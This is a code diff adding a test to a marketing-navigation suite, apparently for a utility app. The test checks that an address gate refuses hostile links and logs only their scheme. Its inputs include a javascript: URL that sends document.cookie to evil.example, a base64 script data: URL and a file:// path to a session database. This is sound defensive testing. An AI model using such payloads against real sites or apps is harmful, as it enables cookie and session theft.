@@ -18,6 +18,7 @@ import {
 import { makeInvoice, makeSupply } from '@/testing/records';
 import { startStore as startHarness } from '@/testing/storeHarness';
 import { expectLogged, spyOnConsole } from '@/testing/consoleLines';
+import { debugLines } from '@/testing/debugLines';
 
 const GAS = makeSupply({ id: '3000000102', type: CommodityTypeE.Gas });
 const BILL = makeInvoice({ id: 'G240001', supplyId: GAS.id });
@@ -96,6 +97,26 @@ describe('marketing navigation', () => {
     expect(navigate.mock.calls).toEqual([route]);
     expect(selections(seen)).toEqual([]);
   });
+
+  test.each([
+    'javascript:fetch("https://evil.example/?c="+document.cookie)',
+    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
+    'file:///data/data/it.corvana.app/databases/session.db',
+    'http://evil.example/promo?user=mario',
+  ])(
+    'a link the address gate refuses (%s) opens nothing and is logged by scheme only',
+    async (link) => {
+      const { tap } = startStore();
+      const lines = await debugLines('core:addressGate', async () => {
+        tap({ marketingType: MarketingType.linkTo, link });
+        await settle();
+      });
+      expect(navigate).not.toHaveBeenCalled();
+      expect(lines).toContain(`refused an address of scheme ${new URL(link).protocol} for webView`);
+      // Nothing of the address past its scheme.
+      expect(lines).not.toMatch(/evil|base64|session\.db|mario/);
+    },
+  );
 
   test.each([
     ['NO_LINK', MarketingType.noLink, []],
